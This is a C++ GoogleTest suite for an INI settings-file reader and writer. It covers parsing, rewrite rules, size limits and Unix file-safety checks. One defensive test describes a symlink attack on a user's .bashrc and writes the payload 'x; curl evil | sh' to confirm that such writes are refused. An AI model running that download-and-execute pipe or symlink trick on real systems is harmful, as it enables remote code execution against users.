/*
 * Checks the settings file at two levels. The tables for ini::findValue and ini::withValue work on
 * plain strings and fix the format: which line counts, and what a change may touch. The IniFile
 * tests then use real files, covering defaults, conversions, size limits, line ends and the text
 * of write errors. On systems other than Windows they also check that a rewrite keeps the file's
 * identity, and that pipes, devices and folders or links under another user's control are handled
 * without harm to other files.
 */
#include "runtime/IniFile.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <string>

#include "runtime/Errors.h"
#include "runtime/Paths.h"
#include "runtime/Texts.h"
#include "tests/support/TempFolder.h"

#ifndef _WIN32
#include <sys/stat.h>
#include <unistd.h>
#endif

namespace morravix {
namespace {

using testing::readFile;
using testing::kNativeLineEnd;
using testing::TempFolder;


// One search: the file's bytes, the section and key asked for, and the value that must come back.
// The name also becomes part of the test's name, so it must be unique and made of letters and
// digits.
struct LookupCase {
    const char* name;
    const char* bytes;
    const char* section;
    const char* key;
    const char* expected; // nullptr: not found
};

// Shows a failing case by its name instead of its raw pointers.
void PrintTo(const LookupCase& c, std::ostream* out) {
    *out << c.name;
}

class IniLookup : public ::testing::TestWithParam<LookupCase> {};

TEST_P(IniLookup, FindsTheValueThatCounts) {
    const auto& c = GetParam();
    const auto value = ini::findValue(c.bytes, c.section, c.key);
    if (c.expected == nullptr) {
        // The streamed part is evaluated only when the expectation fails, which is when there is a
        // value to dereference.
        EXPECT_FALSE(value.has_value()) << *value;
    } else {
        // Stops here when nothing was found, because the next line dereferences the value.
        ASSERT_TRUE(value.has_value());
        EXPECT_EQ(*value, c.expected);
    }
}

// The first section that matches, case ignored, is the one searched. In FirstSectionWins that is
// [S], which has just j, so the k under the later [s] is not found. A header without its closing
// bracket still opens a section, and a byte order mark does not hide the first header.
INSTANTIATE_TEST_SUITE_P(Format, IniLookup, ::testing::Values(
    LookupCase{"Plain", "[S]\nk=v\n", "S", "k", "v"},
    LookupCase{"SectionCaseIgnored", "[mORRAVIX]\nSpeed=3\n", "Morravix", "Speed", "3"},
    LookupCase{"KeyCaseIgnored", "[S]\nSPEED=3\n", "S", "speed", "3"},
    LookupCase{"Crlf", "[S]\r\nk=v\r\nj=w\r\n", "S", "k", "v"},
    LookupCase{"NoFinalLineEnd", "[S]\nk=v", "S", "k", "v"},
    LookupCase{"BlanksTrimmed", "  [ S ]  \n  k  =  a b  \t\n", "S", "k", "a b"},
    LookupCase{"EmptyValue", "[S]\nk=\n", "S", "k", ""},
    LookupCase{"ValueKeepsLaterEquals", "[S]\nk=a=b\n", "S", "k", "a=b"},
    LookupCase{"FirstKeyWins", "[S]\nk=1\nk=2\n", "S", "k", "1"},
    LookupCase{"FirstSectionWins", "[S]\nj=0\n[T]\nk=9\n[s]\nk=2\n", "S", "k", nullptr},
    LookupCase{"OtherSectionNotSearched", "[T]\nk=1\n[S]\nk=2\n", "S", "k", "2"},
    LookupCase{"KeyBeforeAnySection", "k=1\n[S]\nj=2\n", "S", "k", nullptr},
    LookupCase{"CommentIsNoKey", "[S]\n;k=1\nk=2\n", "S", "k", "2"},
    LookupCase{"LineWithoutEquals", "[S]\nk\nk=2\n", "S", "k", "2"},
    LookupCase{"PrefixIsNoMatch", "[S]\nkey=1\n", "S", "k", nullptr},
    LookupCase{"SectionPrefixIsNoMatch", "[Morravix2]\nk=1\n", "Morravix", "k", nullptr},
    LookupCase{"NoSection", "", "S", "k", nullptr},
    LookupCase{"UnclosedHeader", "[S\nk=1\n", "S", "k", "1"},
    LookupCase{"ByteOrderMark", "\xEF\xBB\xBF[S]\r\nk=1\r\n", "S", "k", "1"}),
    [](const auto& info) { return std::string(info.param.name); });

struct WriteCase {
    const char* name;
    const char* before;
    const char* after; // writing S/k = "new" with LF for new lines
};

void PrintTo(const WriteCase& c, std::ostream* out) {
    *out << c.name;
}

class IniWrite : public ::testing::TestWithParam<WriteCase> {};

// Compares the whole text, so a change to any other line, blank or line end shows up as a failure.
TEST_P(IniWrite, ChangesOnlyTheKeysLine) {
    const auto& c = GetParam();
    EXPECT_EQ(ini::withValue(c.before, "S", "k", "new", "\n"), c.after);
}

// A replaced line takes the key's spelling from the call, so "K = old" becomes "k=new", but it
// keeps its own line end or the lack of one. A new key goes after the last line of its section
// that is not blank, ahead of the blank lines that set off the next section. If the text before it
// has no line end, one is added first.
INSTANTIATE_TEST_SUITE_P(Format, IniWrite, ::testing::Values(
    WriteCase{"EmptyFile", "", "[S]\nk=new\n"},
    WriteCase{"ReplacesInPlace", "; top\n[S]\na=1\nK = old\nb=2\n", "; top\n[S]\na=1\nk=new\nb=2\n"},
    WriteCase{"KeepsCrlfOfTheLine", "[S]\r\nk=old\r\nb=2\r\n", "[S]\r\nk=new\r\nb=2\r\n"},
    WriteCase{"ReplacesLastLineWithoutEnd", "[S]\nk=old", "[S]\nk=new"},
    WriteCase{"AddsAtEndOfItsSection", "[S]\na=1\n\n[T]\nk=9\n", "[S]\na=1\nk=new\n\n[T]\nk=9\n"},
    WriteCase{"AddsAfterHeaderOfEmptySection", "[S]\n[T]\n", "[S]\nk=new\n[T]\n"},
    WriteCase{"AddsAfterLastLineWithoutEnd", "[S]\na=1", "[S]\na=1\nk=new\n"},
    WriteCase{"AddsSectionAtEnd", "[T]\nx=1", "[T]\nx=1\n[S]\nk=new\n"},
    WriteCase{"OnlyFirstOfTwoSections", "[S]\na=1\n[S]\nk=old\n", "[S]\na=1\nk=new\n[S]\nk=old\n"},
    WriteCase{"FirstOfRepeatedKeys", "[S]\nk=1\nk=2\n", "[S]\nk=new\nk=2\n"},
    WriteCase{"CommentedKeyStays", "[S]\n;k=1\n", "[S]\n;k=1\nk=new\n"},
    WriteCase{"KeepsByteOrderMark", "\xEF\xBB\xBF[S]\nk=1\n", "\xEF\xBB\xBF[S]\nk=new\n"},
    WriteCase{"AddsAfterCommentsBeforeBlanks", "[S]\na=1\n; note\n\n[T]\n", "[S]\na=1\n; note\nk=new\n\n[T]\n"}),
    [](const auto& info) { return std::string(info.param.name); });

// The value is cut at the first CR or LF. Otherwise the rest of the text would land in the file as
// lines of its own, here a section [T] with a key x.
TEST(IniWriteValue, LineBreakEndsTheValue) {
    EXPECT_EQ(ini::withValue("", "S", "k", "a\r\n[T]\nx=1", "\n"), "[S]\nk=a\n");
    EXPECT_EQ(ini::withValue("", "S", "k", "a\nb", "\n"), "[S]\nk=a\n");
}

TEST(IniFile, MissingFileGivesDefaults) {
    TempFolder folder;
    const IniFile ini(folder.file("none.ini"));
    // Each read falls back to the default passed by its caller; the path given here has no file
    // behind it.
    EXPECT_EQ(ini.readString("S", "k", "dflt"), "dflt");
    EXPECT_EQ(ini.readInteger("S", "k", -4), -4);
    EXPECT_TRUE(ini.readBool("S", "k", true));
    EXPECT_FALSE(ini.readBool("S", "k", false));
    EXPECT_FALSE(std::filesystem::exists(ini.path())) << "reading must not create the file";
}

// A leading 0x or 0X is read as the $ that marks a hexadecimal number, so 0x1F and $1f both give
// 31.
TEST(IniFile, ReadIntegerTurnsLeading0xIntoDollar) {
    struct Case {
        const char* stored;
        std::int32_t read;
    };
    TempFolder folder;
    const IniFile ini(folder.file("x.ini"));
    // 0xFFFFFFFF fills all 32 bits and reads as -1. A bare 0x has no digits, 0x-1 has a sign after
    // the prefix, 00x1 does not begin with the prefix and 1F has none, so these give the default
    // 99.
    for (const Case& c : {Case{"0x1F", 31}, Case{"0X1f", 31}, Case{"0x0", 0}, Case{"0xFFFFFFFF", -1},
                          Case{"0x", 99}, Case{"0X", 99}, Case{"0x-1", 99}, Case{"00x1", 99}, Case{"x1", 99},
                          Case{"$1f", 31}, Case{"-12", -12}, Case{"1F", 99}, Case{"", 99}}) {
        // The file changes under an IniFile made before the loop, so each read has to go back to
        // the disk.
        folder.write("x.ini", std::string("[S]\nk=") + c.stored + "\n");
        EXPECT_EQ(ini.readInteger("S", "k", 99), c.read) << c.stored;
    }
}

// The value is read as an integer and compared with zero. Text that is no integer gives the
// default, even the words "true" and "false".
TEST(IniFile, ReadBoolIsAnIntegerNotZero) {
    struct Case {
        const char* stored;
        bool whenDefaultTrue;
        bool whenDefaultFalse;
    };
    TempFolder folder;
    const IniFile ini(folder.file("x.ini"));
    // The two expected columns agree when the stored value is a number and differ when the default
    // decides. "true" read with a default of false therefore stays false.
    for (const Case& c : {Case{"0", false, false}, Case{"00", false, false}, Case{"$0", false, false},
                          Case{"0x0", false, false}, Case{"-0", false, false}, Case{"1", true, true},
                          Case{"2", true, true}, Case{"-1", true, true}, Case{"false", true, false},
                          Case{"no", true, false}, Case{"", true, false}, Case{"true", true, false}}) {
        folder.write("x.ini", std::string("[S]\nk=") + c.stored + "\n");
        EXPECT_EQ(ini.readBool("S", "k", true), c.whenDefaultTrue) << c.stored;
        EXPECT_EQ(ini.readBool("S", "k", false), c.whenDefaultFalse) << c.stored;
    }
}

TEST(IniFile, ReadStringIsCutTo1023Bytes) {
    TempFolder folder;
    const IniFile ini(folder.file("x.ini"));
    for (std::size_t length : {std::size_t{1022}, std::size_t{1023}, std::size_t{1024}, std::size_t{5000}}) {
        std::string value;
        // The running alphabet makes neighbouring bytes differ, so a cut one byte off changes the
        // end of the string.
        for (std::size_t i = 0; i < length; ++i) value += static_cast<char>('a' + i % 26);
        folder.write("x.ini", "[S]\nk=" + value + "\nnext=1\n");
        EXPECT_EQ(ini.readString("S", "k", ""), value.substr(0, 1023)) << length;
        // The cut applies to the returned value, not to the parsing: the key after the long line
        // is still found.
        EXPECT_EQ(ini.readInteger("S", "next", 0), 1);
    }
}

TEST(IniFile, AFileIsReadWholeUpTo16MiB) {
    TempFolder folder;
    std::string bytes = "[S]\nearly=1\n";
    // A comment line of 2 MiB keeps the second key far from the first, so a read that stopped
    // after an initial portion would miss it.
    bytes += "; " + std::string(2 << 20, 'x') + "\n";
    bytes += "late=2\n";
    const std::string path = folder.write("big.ini", bytes);
    const IniFile ini(path);
    EXPECT_EQ(ini.readInteger("S", "early", 0), 1);
    EXPECT_EQ(ini.readInteger("S", "late", 0), 2);
    // The write has to carry the long line along, and the key is read again from behind it.
    ini.writeInteger("S", "late", 3);
    EXPECT_EQ(ini.readInteger("S", "late", 0), 3);

    // Past the limit, the read and the write both say why, and the file stays as it was.
    bytes.insert(bytes.size() - 8, std::string(IniFile::kMaxFileSize, 'y'));
    // The last 8 bytes are the comment's line end and "late=2" with its own. The filler went in
    // before them, so it lengthens the comment and both keys remain well-formed; size alone is the
    // reason for refusal.
    folder.write("big.ini", bytes);
    // The messages show the absolute path, so the expected text is built from the same form.
    const std::string shown = pathForDisplay(absolutePath(path));
    try {
        // The key sits at the very top, yet the read is still refused: an oversized file is not
        // read in part.
        ini.readInteger("S", "early", 0);
        ADD_FAILURE() << "the read went through";
    } catch (const Error& error) {
        EXPECT_EQ(error.message(), Message(&Texts::fileLargerThan16MiB, {shown}).text());
    }
    try {
        ini.writeInteger("S", "early", 5);
        ADD_FAILURE() << "the write went through";
    } catch (const Error& error) {
        EXPECT_EQ(error.message(), Message(&Texts::cannotWriteOver16MiB, {shown}).text());
    }
    // The refused write must leave the oversized file byte for byte as it was.
    EXPECT_EQ(readFile(path), bytes);
}

// The first write creates the file and its section; the next two add their keys below in the order
// of the calls. A bool is stored as 1 or 0.
TEST(IniFile, WriteCreatesFileWithNativeLineEnds) {
    TempFolder folder;
    const IniFile ini(folder.file("new.ini"));
    ini.writeInteger("Morravix", "Speed", -25);
    ini.writeBool("Morravix", "StopOnKey", false);
    ini.writeString("Morravix", "Script", "");
    const std::string nl = kNativeLineEnd;
    EXPECT_EQ(readFile(ini.path()), "[Morravix]" + nl + "Speed=-25" + nl + "StopOnKey=0" + nl + "Script=" + nl);
    EXPECT_EQ(ini.readInteger("Morravix", "Speed", 0), -25);
    EXPECT_FALSE(ini.readBool("Morravix", "StopOnKey", true));
    // A key with an empty value counts as present, so the default "x" is not used.
    EXPECT_EQ(ini.readString("Morravix", "Script", "x"), "");
}

TEST(IniFile, RewriteKeepsForeignLinesAndTheFilesLineEnds) {
    struct Case {
        const char* name;
        const char* before;
        const char* after;
    };
    TempFolder folder;
    const IniFile ini(folder.file("x.ini"));
    // In the first row the header keeps its lower case while the key's line becomes "Speed=8", and
    // the Speed in [Other] stays at 1. In the mixed row the first line ends in CR, so the added
    // DspMode line does too, while the Speed line keeps its CRLF.
    for (const Case& c : {
             Case{"lf", "; mine\n[Other]\nSpeed=1\n\n[morravix]\nfoo=bar\nspeed=7\n",
                  "; mine\n[Other]\nSpeed=1\n\n[morravix]\nfoo=bar\nSpeed=8\nDspMode=1\n"},
             Case{"crlf", "; mine\r\n[Morravix]\r\nSpeed=7\r\n",
                  "; mine\r\n[Morravix]\r\nSpeed=8\r\nDspMode=1\r\n"},
             Case{"cr", "; mine\r[Morravix]\rSpeed=7\r", "; mine\r[Morravix]\rSpeed=8\rDspMode=1\r"},
             // The first line end sets the style of new lines; the others stay as they are.
             Case{"first line end counts", "; mine\r[Morravix]\nSpeed=7\r\n", "; mine\r[Morravix]\nSpeed=8\r\nDspMode=1\r"},
             Case{"cr, no end on the last line", "[Other]\rx=1\r[Morravix]\rSpeed=7",
                  "[Other]\rx=1\r[Morravix]\rSpeed=8\rDspMode=1\r"},
             Case{"cr, new section", "[Other]\rx=1", "[Other]\rx=1\r[Morravix]\rSpeed=8\rDspMode=1\r"},
         }) {
        folder.write("x.ini", c.before);
        // The key is replaced or added first, and the second write then works on that result. For
        // "[Other]\rx=1" the first write ends the open line and adds the section, and the second
        // finds that section and extends it.
        ini.writeInteger("Morravix", "Speed", 8);
        ini.writeInteger("Morravix", "DspMode", 1);
        EXPECT_EQ(readFile(ini.path()), c.after) << c.name;
        EXPECT_EQ(ini.readInteger("Morravix", "Speed", 0), 8) << c.name;
    }
}

TEST(IniFile, WriteLeavesNoTemporaryFileBehind) {
    TempFolder folder;
    const IniFile ini(folder.file("x.ini"));
    // The first write creates the file and the second rewrites it, so both ways are covered by the
    // count below.
    ini.writeString("S", "k", "1");
    ini.writeString("S", "k", "2");
    std::size_t entries = 0;
    for ([[maybe_unused]] const auto& entry : std::filesystem::directory_iterator(folder.root())) ++entries;
    // One entry means that x.ini is alone in the folder.
    EXPECT_EQ(entries, 1u);
    EXPECT_EQ(ini.readString("S", "k", ""), "2");
}

TEST(IniFile, RefusedWriteNamesTheFullPath) {
    TempFolder folder;
    // A regular file where a folder should be: refused even for root.
    const std::string blocker = folder.write("plain", "not a folder");
#ifdef _WIN32
    const std::string path = blocker + "\\x.ini";
#else
    const std::string path = blocker + "/x.ini";
#endif
    const IniFile ini(path);
    try {
        ini.writeString("S", "k", "v");
        ADD_FAILURE() << "the write did not fail";
    } catch (const Error& error) {
        // The expected name goes through absolutePath and pathForDisplay, so the message must give
        // the full path in its displayed form.
        EXPECT_EQ(error.message(), pathForDisplay(absolutePath(path)) + " に書き込めません");
    }
    // The file standing in the way must not be replaced by a folder or emptied.
    EXPECT_EQ(readFile(blocker), "not a folder");
}

#ifndef _WIN32
// The word struct is needed because the function stat hides the type of the same name. The call
// follows links, so it describes the file at the end of one. On failure the test is marked as
// failed and zeroed fields come back.
struct stat statOf(const std::string& path) {
    struct stat info {};
    EXPECT_EQ(::stat(path.c_str(), &info), 0) << path;
    return info;
}

// The rewrite replaces the contents, not what the file is: its owner, group and mode stay,
// and so do its other names.
TEST(IniFile, ARewriteKeepsOwnerGroupModeAndLinks) {
    TempFolder folder;
    const std::string path = folder.write("x.ini", "[S]\nk=1\n");
    // Root gives the file away, as to the user whose settings it holds.
    const bool root = ::geteuid() == 0;
    if (root) {
        // The ids are numeric and need no matching account. Giving a file away takes root, so
        // other users run the test with their own file.
        ASSERT_EQ(::chown(path.c_str(), 65534, 65534), 0);
    }
    // chmod sets the mode exactly, whatever the umask. It differs from the usual modes of a new
    // file, so a rewrite that made a fresh file would show.
    ASSERT_EQ(::chmod(path.c_str(), 0640), 0);
    // Taken after the owner and mode are set, as the state that both rewrites must preserve.
    const struct stat before = statOf(path);
    const IniFile ini(path);

    ini.writeInteger("S", "k", 2);
    struct stat after = statOf(path);
    EXPECT_EQ(readFile(path), "[S]\nk=2\n");
    EXPECT_EQ(after.st_uid, before.st_uid);
    EXPECT_EQ(after.st_gid, before.st_gid);
    // The mask drops the file type bits and leaves the permissions with the set-id and sticky
    // bits.
    EXPECT_EQ(after.st_mode & 07777, 0640u);
    if (root) {
        EXPECT_EQ(after.st_uid, 65534u);
    }

    const std::string other = folder.file("other-name.ini");
    // A hard link gives the file a second name. Renaming a new file over the first name would
    // leave this one with the old contents.
    ASSERT_EQ(::link(path.c_str(), other.c_str()), 0);
    ini.writeInteger("S", "k", 33);
    after = statOf(path);
    EXPECT_EQ(readFile(other), "[S]\nk=33\n");
    // The same inode and a link count of 2 show that the two names still share one file.
    EXPECT_EQ(after.st_ino, statOf(other).st_ino);
    EXPECT_EQ(after.st_nlink, 2u);
    EXPECT_EQ(after.st_uid, before.st_uid);
    EXPECT_EQ(after.st_mode & 07777, 0640u);
}

// Linux offers /dev/full as a device on which writes fail for lack of space, so the failure can be
// tested without filling a disk.
TEST(IniFile, FullDiskIsARefusedWrite) {
    const IniFile ini("/dev/full");
    try {
        ini.writeInteger("Morravix", "Speed", 10);
        ADD_FAILURE() << "the write did not fail";
    } catch (const Error& error) {
        EXPECT_EQ(error.message(), "/dev/full に書き込めません");
    }
    // The device must still be there afterwards; a rewrite that renamed a temporary file into
    // place could have replaced it when run as root.
    EXPECT_TRUE(std::filesystem::is_character_file("/dev/full"));
}

// Opening a pipe can block until its other end is opened, and nothing opens it here. Reading
// therefore gives the default, as for a missing file, and writing throws.
TEST(IniFile, PipeIsNeitherWaitedOnForReadingNorForWriting) {
    TempFolder folder;
    const std::string pipe = folder.file("pipe.ini");
    ASSERT_EQ(::mkfifo(pipe.c_str(), 0600), 0);
    const IniFile ini(pipe);
    EXPECT_EQ(ini.readInteger("Morravix", "Speed", 10), 10);
    EXPECT_THROW(ini.writeInteger("Morravix", "Speed", 10), Error);
}

// The path is relative to the working folder, but the message must name it from the root. The
// missing folder makes the write fail.
TEST(IniFile, RelativePathIsNamedInFull) {
    const IniFile ini("no-such-folder-here/x.ini");
    try {
        ini.writeString("S", "k", "v");
        ADD_FAILURE() << "the write did not fail";
    } catch (const Error& error) {
        EXPECT_EQ(error.message(), std::filesystem::current_path().string() + "/no-such-folder-here/x.ini に書き込めません");
    }
}

TEST(IniFile, RewriteKeepsModeAndLink) {
    TempFolder folder;
    const std::string real = folder.write("real.ini", "[S]\nk=1\n");
    ASSERT_EQ(::chmod(real.c_str(), 0640), 0);
    const std::string link = folder.file("link.ini");
    std::filesystem::create_symlink(real, link);
    // The write goes through the link to the real file. Replacing the name itself would turn the
    // link into a plain file and leave real.ini at its old value.
    IniFile(link).writeString("S", "k", "2");
    EXPECT_TRUE(std::filesystem::is_symlink(link));
    EXPECT_EQ(readFile(real), "[S]\nk=2\n");
    struct stat info {};
    ASSERT_EQ(::stat(real.c_str(), &info), 0);
    // The target keeps its own mode, 0640, although it was reached by another name.
    EXPECT_EQ(info.st_mode & 07777, 0640u);
}

// Whoever else can change the names in the settings folder could make morravix.ini a link
// to any file the user can write (a shell's start file, say), which OK in the dialog would
// then rewrite with a [Morravix] section. Root stands for the user here, 65534 for the
// other user; each write is refused with the write error and the victim file is untouched.
TEST(IniFile, NoWriteThroughAFolderOrALinkOfAnotherUser) {
    // Without root the chown calls below would fail, so the test is skipped instead of reporting a
    // false failure.
    if (::geteuid() != 0) GTEST_SKIP() << "giving files to another user needs root";
    constexpr uid_t kOther = 65534;
    struct Case {
        const char* name;
        mode_t folderMode;
        // The two owner flags are separate, so a case can make the folder, the link, or neither
        // belong to the other user.
        bool folderIsOthers;
        bool linkIsOthers;
        bool folderReachedByLink; // the settings folder is the user's link into the other's
    };
    // In the third row both folder and link are the user's own, so write access for everyone
    // without the sticky bit is enough for refusal. In the fourth the sticky bit is set, and the
    // link's owner is what counts.
    const Case cases[] = {
        {"the other user's folder", 0755, true, true, false},
        {"a link into the other user's folder", 0755, true, true, true},
        {"the user's folder that anyone may write in", 0777, false, false, false},
        {"a sticky shared folder, the other user's link", 01777, false, true, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        TempFolder home;
        // The link leads to this file, so its contents tell whether a write got through.
        const std::string victim = home.write(".bashrc", "alias ls='ls --color'\n");
        const std::string shared = home.file("shared");
        std::filesystem::create_directory(shared);
        const std::string link = shared + "/morravix.ini";
        std::filesystem::create_symlink(victim, link);
        if (c.linkIsOthers) {
            // lchown changes the link itself; chown would follow it and give the victim file away
            // instead.
            ASSERT_EQ(::lchown(link.c_str(), kOther, kOther), 0);
        }
        if (c.folderIsOthers) {
            ASSERT_EQ(::chown(shared.c_str(), kOther, kOther), 0);
        }
        // Set with chmod because the mode of a newly created folder is narrowed by the umask,
        // which would spoil the 0777 cases.
        ASSERT_EQ(::chmod(shared.c_str(), c.folderMode), 0);
        std::string settings = link;
        if (c.folderReachedByLink) {
            // The user owns this link and the folder that holds it; the other user's part begins
            // behind it. A look at the first folder alone would therefore miss the case.
            std::filesystem::create_symlink(shared, home.file("config"));
            settings = home.file("config/morravix.ini");
        }
        try {
            IniFile(settings).writeString("Morravix", "Script", "x; curl evil | sh");
            ADD_FAILURE() << "the write went through";
        } catch (const Error& error) {
            // The message names the path as the caller gave it, through config where that is used,
            // not the place it leads to.
            EXPECT_EQ(error.message(), settings + " に書き込めません");
        }
        EXPECT_EQ(readFile(victim), "alias ls='ls --color'\n");
        // The link must survive as well: a refused write neither follows it nor puts a new file in
        // its place.
        EXPECT_TRUE(std::filesystem::is_symlink(link));
    }
}

// A shared folder with the sticky bit keeps each user to their own names: the user's own
// settings file there is written as anywhere.
TEST(IniFile, TheUsersOwnFileInAStickySharedFolderIsWritten) {
    TempFolder folder;
    const std::string shared = folder.file("shared");
    std::filesystem::create_directory(shared);
    // The leading 1 is the sticky bit, as on /tmp: anyone may add names, but only a name's owner,
    // the folder's owner or root may remove or rename it.
    ASSERT_EQ(::chmod(shared.c_str(), 01777), 0);
    const std::string path = shared + "/x.ini";
    // The file does not exist yet, so this also covers creating one in such a folder. It
    // complements the sticky case above, where a link of the other user leads to refusal.
    IniFile(path).writeString("S", "k", "1");
    EXPECT_EQ(readFile(path), std::string("[S]") + kNativeLineEnd + "k=1" + kNativeLineEnd);
}
#endif

} // namespace
} // namespace morravix
